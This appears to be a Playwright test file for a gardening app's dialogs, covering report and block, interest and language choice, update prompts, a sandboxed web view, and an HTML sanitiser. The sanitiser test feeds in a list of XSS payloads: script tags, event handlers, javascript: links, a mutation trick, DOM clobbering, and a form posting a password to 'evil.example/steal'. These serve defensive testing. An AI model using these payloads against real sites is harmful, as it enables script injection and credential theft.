/*
 * Drives the app's dialogs in a browser and compares what the user sees with what the test server
 * received. The report, interest, HTML and web page tests run on a harness page opened by
 * openHarness, which passes the server's address, a token and extra settings in the query. The
 * update tests open the app itself and reach the dialog through the Me tab. Each test scripts the
 * answers it needs before the step that sends the request, and init scripts are added before the
 * page is opened. The server is reset ahead of each test, because the tests count its requests.
 */
import type { Page } from '@playwright/test';

import { expect, sampleTokens, type TestServer } from './fixtures';
import { test } from './harness/harnessServer';

test.beforeEach(async ({ server }) => {
  await server.reset();
});

/**
 * The extra query entries are spread last, so a test can add settings such as "chosen" or
 * "webPage", and an entry named server or token would replace the default. It returns once the
 * "report post" button is visible, so callers can press the harness buttons straight away.
 */
async function openHarness(
  page: Page,
  harness: string,
  server: TestServer,
  query: Record<string, string> = {},
): Promise<void> {
  const search = new URLSearchParams({ server: server.url, token: sampleTokens.ada, ...query });
  await page.goto(`${harness}/e2e/harness/dialogs.html?${search}`);
  // The longer limit covers this first load alone. Later expectations keep the configured default.
  await expect(page.getByRole('button', { name: 'report post' })).toBeVisible({ timeout: 60_000 });
}

/**
 * A locator is looked up again at each use, so the same helper serves for a dialog that is open
 * and for one that must be gone. A visibility check also fails if two dialogs are open at once,
 * since Playwright then finds more than one match.
 */
const dialog = (page: Page) => page.getByRole('dialog');
const snackbar = (page: Page) => page.locator('.lw-snackbar__bar');

/** Taps the dim area beside the dialog's box. */
async function tapOutside(page: Page): Promise<void> {
  // Clicks a viewport position, not an element, so Playwright does not wait for anything to be
  // there. Callers therefore check first that the dialog is open, and the dialog's box must not
  // reach the top left corner.
  await page.mouse.click(8, 8);
}

test.describe('report and block dialog', () => {
  test('a report is sent with the typed reason, then the server says thanks and the dialog closes', async ({
    page,
    harness,
    server,
  }) => {
    await openHarness(page, harness, server);
    await page.getByRole('button', { name: 'report post' }).click();

    await expect(dialog(page)).toContainText('Are you sure to report this note?');
    // A tap beside the box must not throw away a report in progress, so the dialog has to survive
    // it before the form is filled in.
    await tapOutside(page);
    await expect(dialog(page)).toBeVisible();
    await dialog(page).getByRole('textbox', { name: 'Please fill in the reason' }).fill('Selling seeds');
    await dialog(page).getByRole('button', { name: 'Report' }).click();

    await expect(snackbar(page)).toHaveText('Thank you, your report has been sent');
    await expect(snackbar(page)).toHaveAttribute('data-kind', 'info');
    await expect(dialog(page)).toHaveCount(0);
    // Read after the dialog has closed, when the request has certainly been made. The id is
    // compared as the text "101", not as a number.
    const [sent] = server.requests('reportViolations');
    expect(sent.fields).toEqual({ id: '101', type: 'post', reason: 'Selling seeds' });
  });

  test('a refused report shows the refusal as an error and keeps the dialog with the reason', async ({
    page,
    harness,
    server,
  }) => {
    // With "once" set the refusal is used for one request, which lets the second press further
    // down be accepted without scripting another answer.
    await server.answer('reportViolations', {
      code: 0,
      msg: 'You have reported this note already',
      once: true,
    });
    await openHarness(page, harness, server);
    await page.getByRole('button', { name: 'report post' }).click();
    const reason = dialog(page).getByRole('textbox', { name: 'Please fill in the reason' });
    await reason.fill('Rude words');
    await dialog(page).getByRole('button', { name: 'Report' }).click();

    await expect(snackbar(page)).toHaveText('You have reported this note already');
    await expect(snackbar(page)).toHaveAttribute('data-kind', 'error');
    await expect(dialog(page)).toBeVisible();
    // The typed text must outlive the refusal, because the next step sends it again without
    // typing.
    await expect(reason).toHaveValue('Rude words');

    // Sent again as it stands, now accepted.
    await dialog(page).getByRole('button', { name: 'Report' }).click();
    await expect(dialog(page)).toHaveCount(0);
    // Two entries with the same text show that the second press sent a new request and did not
    // merely close the dialog.
    expect(server.requests('reportViolations').map((request) => request.fields.reason)).toEqual([
      'Rude words',
      'Rude words',
    ]);
  });

  test('a block sends "bandUser" without a reason, once however fast it is pressed', async ({
    page,
    harness,
    server,
  }) => {
    // Holding the answer back for 400 ms keeps the first request under way while the second click
    // of the double click lands. With an instant answer the dialog could be gone by then, and the
    // test would not show that a repeated press is ignored.
    await server.answer('reportViolations', { delayMs: 400 });
    await openHarness(page, harness, server);
    await page.getByRole('button', { name: 'block user' }).click();

    await expect(dialog(page)).toContainText('Are you sure to block this user?');
    await expect(dialog(page)).toContainText('After blocking, you will no longer see');
    // Blocking asks for no reason, so the field must be absent, yet the request checked below
    // still has a reason entry.
    await expect(dialog(page).getByRole('textbox', { name: 'Please fill in the reason' })).toHaveCount(0);
    await dialog(page).getByRole('button', { name: 'Block' }).dblclick();

    await expect(snackbar(page)).toHaveText('The user has been blocked');
    await expect(dialog(page)).toHaveCount(0);
    // Comparing the whole list checks two things at once: the fields of the request, and that the
    // double click produced a single one.
    expect(server.requests('reportViolations').map((request) => request.fields)).toEqual([
      { id: '2', type: 'bandUser', reason: '' },
    ]);
  });

  for (const control of ['Cancel', 'close']) {
    test(`"${control}" closes the dialog without sending`, async ({ page, harness, server }) => {
      await openHarness(page, harness, server);
      await page.getByRole('button', { name: 'report post' }).click();
      // Both controls have the accessible name "Cancel", so the name alone would match two
      // buttons. The row tells them apart: the head holds the close icon, the actions row the
      // labelled button.
      const row = control === 'close' ? '.lw-band__head' : '.lw-band__actions';
      const button = dialog(page).locator(row).getByRole('button', { name: 'Cancel' });
      await button.click();

      await expect(dialog(page)).toHaveCount(0);
      // Checked once the dialog has gone, so a request sent on closing would be more likely to
      // show up than if the count were read right after the click.
      expect(server.requests('reportViolations')).toHaveLength(0);
    });
  }
});

test.describe('interest and language dialog', () => {
  // Without "exact" a name would also match any button that merely contains it.
  const cell = (page: Page, name: string) => dialog(page).getByRole('button', { name, exact: true });

  test('preselects the first interest, keeps one chosen, and reports the choice in list order', async ({
    page,
    harness,
    server,
  }) => {
    await openHarness(page, harness, server);
    await page.getByRole('button', { name: 'choose interests' }).click();

    await expect(dialog(page)).toContainText('Please select at least one category of interest');
    await expect(cell(page, 'Vegetables')).toHaveAttribute('aria-pressed', 'true');
    // Vegetables is the sole choice here, so pressing it must not switch it off: at least one
    // interest stays chosen. After Herbs is added, the same press does remove it.
    await cell(page, 'Vegetables').click();
    await expect(cell(page, 'Vegetables')).toHaveAttribute('aria-pressed', 'true');
    await cell(page, 'Herbs').click();
    await cell(page, 'Vegetables').click();
    await expect(cell(page, 'Vegetables')).toHaveAttribute('aria-pressed', 'false');

    // Neither going back nor tapping beside the box may close this dialog. It stays open until Ok
    // is pressed.
    await page.goBack();
    await expect(dialog(page)).toBeVisible();
    await tapOutside(page);
    await expect(dialog(page)).toBeVisible();

    await dialog(page).getByRole('button', { name: 'Ok' }).click();
    await expect(dialog(page)).toHaveCount(0);
    // Vegetables has id 2 and Herbs id 3. The list starts with Vegetables alone (2), adding Herbs
    // gives 2,3, removing Vegetables leaves 3, and Ok reports 3 once more. The refused press on
    // Vegetables may not leave the choice empty, so no blank entry appears.
    await expect(page.getByTestId('reports')).toHaveText('2 | 2,3 | 3 | 3');
    await expect(page.getByTestId('held')).toHaveText('3');
  });

  test('OK puts the languages in list order and drops ids the list lacks', async ({
    page,
    harness,
    server,
  }) => {
    // The starting choice is out of order and holds 42, an id the language list does not have.
    // Sorting by the list and dropping the stranger turns 42,3,1 into 1,3.
    await openHarness(page, harness, server, { chosen: '42,3,1' });
    await page.getByRole('button', { name: 'choose languages' }).click();

    await expect(dialog(page)).toContainText('Choose the languages you read');
    await expect(cell(page, '中文')).toHaveAttribute('aria-pressed', 'true');
    await expect(cell(page, 'Deutsch')).toHaveAttribute('aria-pressed', 'false');
    await dialog(page).getByRole('button', { name: 'Ok' }).click();

    // A single entry means that opening the dialog reported nothing. The tidied choice is handed
    // over when Ok is pressed.
    await expect(page.getByTestId('reports')).toHaveText('1,3');
    await expect(page.getByTestId('held')).toHaveText('1,3');
  });

  test('a list that fails to load shows why with a retry, and OK keeps what was chosen', async ({
    page,
    harness,
    server,
  }) => {
    // This answer has no "once", so it would also meet a repeated load. A code of 0 makes the load
    // fail, and its message is what the dialog shows.
    await server.answer('hobbiesCategories', { code: 0, msg: 'Interests are resting' });
    await openHarness(page, harness, server, { chosen: '3,1' });
    await page.getByRole('button', { name: 'choose interests' }).click();

    await expect(dialog(page).getByRole('alert')).toContainText('Interests are resting');
    await dialog(page).getByRole('button', { name: 'Ok' }).click();

    await expect(dialog(page)).toHaveCount(0);
    // The ids keep their given order 3,1 because there is no loaded list to sort or filter them
    // by. Treating the failed list as an empty one would have wiped the choice.
    await expect(page.getByTestId('held')).toHaveText('3,1');
    await expect(page.getByTestId('reports')).toHaveText('3,1');
  });

  test('the retry loads the list after a failure', async ({ page, harness, server }) => {
    await server.answer('hobbiesCategories', { status: 503, code: 1200, msg: 'Server busy' });
    await openHarness(page, harness, server);
    await page.getByRole('button', { name: 'choose interests' }).click();
    await expect(dialog(page).getByRole('alert')).toBeVisible();
    // Replaces the failing answer, and has to come before the retry is pressed, or the second load
    // would fail as well.
    await server.answer('hobbiesCategories', { msg: 'ok' });

    // The retry is found as the button inside the alert, which keeps it apart from the dialog's
    // own Ok button.
    await dialog(page).getByRole('alert').getByRole('button').click();

    // The first interest is preselected after a late load too, just as when the list arrives at
    // the first attempt.
    await expect(cell(page, 'Vegetables')).toHaveAttribute('aria-pressed', 'true');
    await expect(cell(page, 'Fruit')).toBeVisible();
  });
});

test.describe('HTML formatter', () => {
  // Hands the markup to a function that the harness page puts on window, so openHarness must have
  // run first. The text travels as an argument because the callback runs in the browser and cannot
  // see the test's variables.
  async function showHtml(page: Page, html: string): Promise<void> {
    await page.evaluate((text) => (window as unknown as { showHtml(h: string): void }).showHtml(text), html);
  }

  // Pairs of a label and a piece of markup. Each piece contains the text "after", which the loop
  // waits for and clicks, so dropping the whole input would not pass. Pieces that try to run code
  // set window.__pwned, which is read once at the end.
  const attacks = [
    ['a script', '<script>window.__pwned = "script"</script><p>after</p>'],
    ['an error handler', '<img src="x" onerror="window.__pwned = \'onerror\'"><p>after</p>'],
    ['an SVG load handler', '<svg onload="window.__pwned = \'svg\'"><circle r="4"/></svg><p>after</p>'],
    ['a script frame', '<iframe src="javascript:parent.__pwned = \'iframe\'"></iframe><p>after</p>'],
    ['a script link', '<a href="javascript:window.__pwned = \'link\'">after</a>'],
    ['a form', '<form action="https://evil.example/steal"><input name="password"><p>after</p></form>'],
    [
      'a covering style',
      '<p style="position:fixed;inset:0;z-index:99999" onclick="window.__pwned = 1">after</p>',
    ],
    ['plug-ins', '<object data="https://evil.example/x.swf"></object><embed src="x.swf"><p>after</p>'],
    [
      'a mutation trick',
      '<p>after</p><math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=2">',
    ],
    [
      'a data picture',
      '<img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmciLz4="><p>after</p>',
    ],
    ['clobbering names', '<p id="root" name="cookie" class="ion-page lw-dialog-page">after</p>'],
  ] as const;

  test('keeps scripts, frames, forms, handlers and unsafe addresses out of the page', async ({
    page,
    harness,
    server,
  }) => {
    await openHarness(page, harness, server);
    const html = page.getByTestId('html');
    // The pieces are shown one after another on the same page without a reload, so a marker set by
    // any of them is still there after the loop. The label is passed to the expectations to name
    // the piece that failed.
    for (const [name, attack] of attacks) {
      await showHtml(page, attack);
      await expect(html, name).toContainText('after');
      // The link and the onclick handler act only when pressed, so looking at the drawn page would
      // not be enough. The click also fails if something else covers the text.
      await html.getByText('after').click();

      // The elements are gathered inside the browser and reduced to plain strings, because DOM
      // nodes cannot be returned to the test.
      const found = await html.evaluate((root) => {
        const elements = [...root.querySelectorAll('*')];
        const unsafeTags = [
          'script',
          'iframe',
          'form',
          'input',
          'object',
          'embed',
          'svg',
          'math',
          'style',
          'a',
        ];
        // "class" is on this list, so elements the app draws itself are exempt when their class
        // attribute starts with "lw-". A value of "ion-page lw-dialog-page" starts differently and
        // would still be counted, so markup cannot borrow the app's classes unnoticed.
        const unsafeAttributes = ['href', 'style', 'id', 'name', 'action', 'class'];
        return {
          // Our picture view draws its own error sign (an inline svg) for a picture that cannot load.
          tags: elements
            .filter((element) => !element.closest('.lw-html__picture'))
            .map((element) => element.tagName.toLowerCase())
            .filter((tag) => unsafeTags.includes(tag)),
          attributes: elements
            .filter((element) => !element.closest('.lw-html__picture') && !element.matches('[class^="lw-"]'))
            .flatMap((element) => element.getAttributeNames())
            .filter((attribute) => attribute.startsWith('on') || unsafeAttributes.includes(attribute)),
          images: elements
            .filter((element) => element.tagName === 'IMG')
            .map((image) => image.getAttribute('src')),
        };
      });
      expect(found.tags, name).toEqual([]);
      expect(found.attributes, name).toEqual([]);
      // Pictures are judged by address, including those inside the picture view. "x" or a "data:"
      // address does not match, while about:blank and the app's own /assets/ files do. With no
      // picture the loop has nothing to check.
      for (const src of found.images) expect(src, name).toMatch(/^(about:blank|\/assets\/)/);
    }
    // Load and error handlers run some time after the markup is inserted, so the marker is read
    // after a short wait.
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
    // The address must be unchanged, which rules out that a link or form has led the page
    // elsewhere.
    expect(page.url()).toContain('/e2e/harness/dialogs.html');
  });

  test.describe('on a screen 400 pixels wide', () => {
    // The width matters for the table check below, which expects the scroll box to fit within 400
    // pixels.
    test.use({ viewport: { width: 400, height: 800 } });

    test('draws the style sheet, scrolls wide tables sideways and opens pictures zoomed', async ({
      page,
      harness,
      server,
    }) => {
      await openHarness(page, harness, server);
      // The picture comes from the test server, so it can really load and reach the "ready" state.
      const picture = `${server.url}/static/categories/tomato.png`;
      // Eight cells of about 60 characters each, far more than a 400 pixel screen can hold side by
      // side.
      const wideCells = Array.from({ length: 8 }, (_, i) => `<td>${'Cell text '.repeat(6)}${i}</td>`).join(
        '',
      );
      await showHtml(
        page,
        `<h2>Tomato</h2><p class="images text-content">Sow indoors.</p>` +
          `<h5>${'A long heading that needs more than two lines to be shown in full. '.repeat(3)}</h5>` +
          `<table><tr><th>Month</th></tr><tr>${wideCells}</tr></table>` +
          `<p><a href="https://example.com/elsewhere">Read more</a></p>` +
          `<figure><img src="${picture}"></figure>`,
      );
      const html = page.getByTestId('html');

      await expect(html.locator('h2')).toHaveCSS('font-size', '22px');
      await expect(html.locator('p').first()).toHaveCSS('font-size', '18px');
      await expect(html.locator('p').first()).toHaveAttribute('class', 'images text-content');
      // Takes the visible height together with the full height of the text. A line height of
      // "normal" does not parse as a number, and 20 is used instead, giving a limit of 2 * 20 + 1
      // = 41 pixels.
      const h5 = await html.locator('h5').evaluate((element) => ({
        height: element.getBoundingClientRect().height,
        line: parseFloat(getComputedStyle(element).lineHeight) || 20,
        full: element.scrollHeight,
      }));
      expect(h5.height).toBeLessThanOrEqual(h5.line * 2 + 1);
      // The full text must be taller than the box. Otherwise a heading that simply fits in two
      // lines would pass without being cut.
      expect(h5.full).toBeGreaterThan(h5.height);

      const table = await html.locator('.lw-html__table-scroll').evaluate((element) => ({
        scrollWidth: element.scrollWidth,
        clientWidth: element.clientWidth,
        cells: [...element.querySelectorAll('.lw-html__cell')].map(
          (cell) => cell.getBoundingClientRect().width,
        ),
      }));
      // Content wider than its box means the table scrolls inside its own container, and the next
      // check makes sure that container does not widen the page.
      expect(table.scrollWidth).toBeGreaterThan(table.clientWidth);
      expect(table.clientWidth).toBeLessThanOrEqual(400);
      expect(table.cells).toHaveLength(8);
      for (const width of table.cells) expect(width).toBeLessThanOrEqual(250);

      // The link's text is kept but pressing it must lead nowhere, so the address stays that of
      // the harness.
      await html.getByText('Read more').click();
      expect(page.url()).toContain('/e2e/harness/dialogs.html');

      const box = html.locator('.lw-html__picture');
      // Waits until the picture has loaded before the box is measured and tapped.
      await expect(box.locator('.lw-picture')).toHaveAttribute('data-state', 'ready');
      const size = await box.boundingBox();
      // boundingBox gives null for an element that is not visible. The optional access turns that
      // into undefined values and a failed comparison, not a thrown error.
      expect([size?.width, size?.height]).toEqual([320, 192]);
      await box.click();
      await expect(dialog(page).locator('img')).toHaveAttribute('src', picture);
      await expect(dialog(page).locator('img')).toBeVisible();
      // Unlike the report and interest dialogs, the zoomed picture does close on a tap beside it.
      await tapOutside(page);
      await expect(dialog(page)).toHaveCount(0);
    });
  });

  test('a picture without an address shows the error sign, and so does its zoom', async ({
    page,
    harness,
    server,
  }) => {
    await openHarness(page, harness, server);
    // An img without src can never load, so the failed state is reached without any request to
    // script.
    await showHtml(page, '<p>Before</p><img alt="none">');
    const box = page.getByTestId('html').locator('.lw-html__picture');

    await expect(box.locator('.lw-picture')).toHaveAttribute('data-state', 'failed');
    await box.click();
    await expect(dialog(page).locator('[data-state="failed"]')).toBeVisible();
    // Going back closes the zoom and leaves the harness page in place.
    await page.goBack();
    await expect(dialog(page)).toHaveCount(0);
  });
});

test('the web page view loads the page with its scripts off', async ({ page, harness, server }) => {
  // The page to show is served by the harness itself, so the test needs no outside site.
  await openHarness(page, harness, server, { webPage: `${harness}/e2e/harness/web_page.html` });
  await page.getByRole('button', { name: 'web page' }).click();

  // The page underneath keeps its title in view until the new page has slid in.
  await expect(page.locator('.lw-web-view__title')).toHaveText('Services protocol');
  const frame = page.locator('iframe.lw-web-view__frame');
  await expect(frame).toHaveAttribute('sandbox', '');
  // Looks inside the framed document. The view's own title bar has the same text as the page's
  // heading, so checking the bar alone would not prove that the page was loaded.
  const content = page.frameLocator('iframe.lw-web-view__frame');
  await expect(content.locator('h1')).toHaveText('Services protocol');
  await expect(content.locator('#state')).toHaveText('rendered without scripts');
});

test.describe('update dialog', () => {
  // "force" is typed as unknown so the tests can send values other than the expected words. Of the
  // values used here, "yes" alone makes the update forced; "no", true and a missing value all
  // leave it optional.
  const update = (force: unknown) => ({
    body: {
      force,
      cversion: '2.1.0',
      desc: 'A calendar that knows your frost dates',
      ios: 'https://apps.example.com/x',
    },
  });

  /** Counts the app's requests to close itself, instead of closing. */
  async function fakeAppExit(page: Page): Promise<void> {
    // An init script runs before the page's own scripts on every load, so it must be added before
    // the page is opened. The counter starts again at 0 with each load.
    await page.addInitScript(() => {
      const scope = window as unknown as Record<string, unknown> & { __exits: number };
      scope.__exits = 0;
      scope.__loamwiseAppExit = {
        exit: async () => {
          scope.__exits += 1;
        },
      };
    });
  }

  // Needs fakeAppExit to have run before the page was opened, otherwise there is no counter to
  // read.
  const exits = (page: Page) => page.evaluate(() => (window as unknown as { __exits: number }).__exits);

  async function openMeTab(page: Page, server: TestServer): Promise<void> {
    await page.goto(server.url);
    // "exact" is required here because "Me" is also the beginning of the "Message" tab's name.
    // Opening this tab sets off the update check, so its answer must already be scripted.
    await page.getByRole('tab', { name: 'Me', exact: true }).click();
  }

  // The boolean true is here on purpose beside "no": it must not count as "yes". An undefined
  // value is left out when the answer is turned into JSON, which stands for a server that omits
  // the field.
  for (const force of ['no', true, undefined]) {
    test(`an optional update ("force" ${JSON.stringify(force)}) closes by its icon and by back, not by a tap beside it`, async ({
      page,
      server,
    }) => {
      await server.answer('checkUpgrade', update(force));
      await fakeAppExit(page);
      await openMeTab(page, server);

      await expect(dialog(page)).toContainText('New version update:2.1.0');
      await expect(dialog(page)).toContainText('A calendar that knows your frost dates');
      // The profile stays in view under the dialog.
      await expect(page.locator('ion-title').filter({ hasText: 'Me' })).toBeVisible();
      await tapOutside(page);
      await expect(dialog(page)).toBeVisible();
      await page.goBack();
      await expect(dialog(page)).toHaveCount(0);

      // The app's own request carries force "yes" whatever the server answers, so this field is
      // not to be confused with the one in the answer.
      const [check] = server.requests('checkUpgrade');
      expect(check.fields).toMatchObject({ version: '1.0.0', force: 'yes' });
      // Going back must close the dialog without ending the app.
      expect(await exits(page)).toBe(0);
    });
  }

  test('an optional update closes on "Update now" and by its icon, and the check runs once', async ({
    page,
    server,
  }) => {
    await server.answer('checkUpgrade', update('no'));
    await openMeTab(page, server);
    await dialog(page).getByRole('button', { name: 'Update now' }).click();
    await expect(dialog(page)).toHaveCount(0);

    // Leaves the Me tab and returns, which would bring the dialog up again if the check ran on
    // each visit.
    await page.getByRole('tab', { name: 'Knowledge', exact: true }).click();
    await page.getByRole('tab', { name: 'Me', exact: true }).click();
    // Absence cannot be waited for, so a late dialog or second request is given a moment to appear
    // before both are ruled out.
    await page.waitForTimeout(300);
    await expect(dialog(page)).toHaveCount(0);
    expect(server.requests('checkUpgrade')).toHaveLength(1);
  });

  test('a forced update stays through back, taps beside it and an "Update now" that leads nowhere; its icon ends the app', async ({
    page,
    server,
  }) => {
    await server.answer('checkUpgrade', update('yes'));
    await fakeAppExit(page);
    await openMeTab(page, server);

    await expect(dialog(page)).toContainText('New version update:2.1.0');
    // Both ways out are tried before the dialog is checked, so surviving one but not the other
    // would fail.
    await page.goBack();
    await tapOutside(page);
    await expect(dialog(page)).toBeVisible();
    // The web has no store and no download: nothing leads to the new version here.
    await dialog(page).getByRole('button', { name: 'Update now' }).click();
    await expect(dialog(page)).toContainText("Can't open the link");
    await expect(dialog(page)).toBeVisible();

    // On a forced update the icon is named "Exit", since it ends the app where it would otherwise
    // just close the dialog.
    await dialog(page).getByRole('button', { name: 'Exit' }).click();
    // The exit is recorded asynchronously, so the counter is polled until it reaches 1.
    await expect.poll(() => exits(page)).toBe(1);
  });

  test('an app that is up to date shows nothing', async ({ page, server }) => {
    await openMeTab(page, server);
    // Waits until the check has been sent. Without this, the absence of a dialog would be
    // confirmed before the app had even asked.
    await expect.poll(() => server.requests('checkUpgrade').length).toBe(1);
    await page.waitForTimeout(300);
    await expect(dialog(page)).toHaveCount(0);
    await expect(snackbar(page)).toHaveCount(0);
  });

  const stores = [
    { available: true, enabled: true },
    { available: false, enabled: false },
  ];
  for (const { available, enabled } of stores) {
    test(`the store button is ${enabled ? 'enabled' : 'disabled'} when the store reports ${available ? 'an' : 'no'} update`, async ({
      page,
      server,
    }) => {
      await server.answer('checkUpgrade', update('no'));
      // The flag is passed as an argument because the script runs in the browser, where the loop's
      // variables do not exist. The install call fails on purpose, so its message can be looked
      // for in the dialog.
      await page.addInitScript((hasUpdate) => {
        (window as unknown as Record<string, unknown>).__loamwiseInAppUpdate = {
          updateAvailable: async () => hasUpdate,
          performImmediateUpdate: async () => {
            throw new Error('The store could not update the app');
          },
        };
      }, available);
      await openMeTab(page, server);

      const store = dialog(page).getByRole('button', { name: 'Google Play' });
      if (!enabled) {
        await expect(store).toBeDisabled();
        // The disabled case ends here, because a click would wait for the button to become enabled
        // until the test timed out.
        return;
      }
      await expect(store).toBeEnabled();
      await store.click();
      await expect(dialog(page)).toContainText('The store could not update the app');
    });
  }
});
